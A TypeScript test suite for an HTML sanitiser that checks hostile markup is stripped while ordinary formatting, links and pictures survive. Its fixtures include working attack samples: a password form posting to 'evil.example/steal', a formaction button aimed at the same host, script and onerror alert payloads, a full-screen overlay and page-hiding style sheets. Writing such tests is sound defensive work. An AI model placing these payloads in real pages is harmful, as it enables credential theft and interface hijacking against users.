/*
 * Checks the sanitiser by what its output becomes once parsed, not by comparing strings, so
 * attribute order or quoting cannot upset a case. The drop and keep tables pair markup with a
 * selector that is run over the parsed result. The setRichText cases then compare its plain-text
 * shortcut with the full route through the sanitiser, since callers must not be able to tell which
 * one was taken.
 */
import { describe, expect, it } from "vitest";
import { RichTextAttr, sanitizeRichText, setRichText } from "./richText.ts";

/**
 * A template's content is inert: scripts in it do not run and pictures do not load, so even the
 * hostile samples can be parsed here. The nodes sit under `content`, not under the template
 * element itself.
 */
function parsed(markup: string): HTMLTemplateElement {
  const holder = document.createElement("template");
  holder.innerHTML = sanitizeRichText(markup);
  return holder;
}

// Each row gives a label, the markup and a selector list that must match nothing; one surviving
// tag or attribute from the list fails the row.
describe("sanitizeRichText", () => {
  it.each([
    ["a layer over the whole app", '<div style="position:fixed;inset:0;z-index:2147483647">x</div>', "[style]"],
    ["a style sheet that comes first", "<style>*{display:none!important}</style>Version 1.0.3", "style"],
    ["a style sheet after text", "1.0.3<style>*{display:none!important}</style>", "style"],
    ["a style sheet inside formatting", "<b>Note<style>body{visibility:hidden}</style></b>", "style"],
    [
      "a password form posting elsewhere",
      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Go</button></form>',
      "form, input, [action]",
    ],
    ["a lone input", '<p>Re-enter: <input type="password" autocomplete="current-password"></p>', "input"],
    ["other entries", "<textarea>t</textarea><select><option>o</option></select>", "textarea, select, option"],
    [
      "a button aimed at one of the app's forms",
      '<button form="WithdrawForm" formaction="https://evil.example/" formmethod="post">Pay</button>',
      "[form], [formaction], [formmethod]",
    ],
    ["a script and a handler", '<img src="x.png" onerror="alert(1)"><script>alert(2)</script>', "script, [onerror]"],
    [
      "the app's own wiring",
      '<button type="button" data-action="logout">Sign out</button><a data-action="JumpToPage" data-page="Withdrawal">x</a>',
      "[data-action], [data-page]",
    ],
  ])("drops %s", (_label, markup, forbidden) => {
    expect(parsed(markup).content.querySelectorAll(forbidden)).toHaveLength(0);
  });

  it.each([
    ["formatting", "<b>Big</b> <i>news</i> <u>today</u>", "b, i, u"],
    ["links", '<a href="https://tamsora.example/offer" id="go">See it</a>', "a[href][id]"],
    ["pictures", '<img src="https://tamsora.example/a.png" alt="Offer">', "img[src][alt]"],
    ["lists and tables", "<ul><li>one</li></ul><table><tr><td>1</td></tr></table>", "li, td"],
    ["a button that posts nothing", '<button type="button" class="btn">OK</button>', "button.btn"],
  ])("keeps %s", (_label, markup, kept) => {
    expect(parsed(markup).content.querySelectorAll(kept).length).toBeGreaterThan(0);
  });

  it.each([null, undefined])("gives the empty text for %s", (value) => {
    expect(sanitizeRichText(value)).toBe("");
  });
});

// The style attribute goes but its div stays: service markup loses what is forbidden, not the
// whole element.
describe("setRichText", () => {
  it("marks its element as a box that keeps service markup in", () => {
    const box = document.createElement("div");
    setRichText(box, '<div style="position:fixed">x</div>');
    expect(box.hasAttribute(RichTextAttr)).toBe(true);
    expect(box.innerHTML).toBe("<div>x</div>");
  });

  // Samples without `<` or `&`, such as `3 > 2`, go in through textContent; `a &amp; b` and the
  // tagged ones take the sanitiser. The empty text must leave no child node on either route.
  it.each([
    "Sharma Plumbing",
    "3 > 2 \"quoted\" 'single'",
    "line one\nline two",
    "",
    "₹150 · हिंदी",
    "a &amp; b",
    "x<b>y</b>",
    '<img src="x" onerror="alert(1)">',
  ])("gives %j the same page content as the sanitiser does", (text) => {
    const fast = document.createElement("div");
    const slow = document.createElement("div");
    setRichText(fast, text);
    // isEqualNode compares attributes as well as children, so the hand-built box needs the marker
    // that setRichText adds.
    slow.setAttribute(RichTextAttr, "");
    slow.innerHTML = sanitizeRichText(text);
    expect(fast.isEqualNode(slow)).toBe(true);
  });

  // The old text shows that a missing value clears the box rather than leaving it untouched.
  it.each([null, undefined])("leaves %s as an empty box", (value) => {
    const box = document.createElement("div");
    box.textContent = "old";
    setRichText(box, value);
    expect(box.childNodes).toHaveLength(0);
  });
});
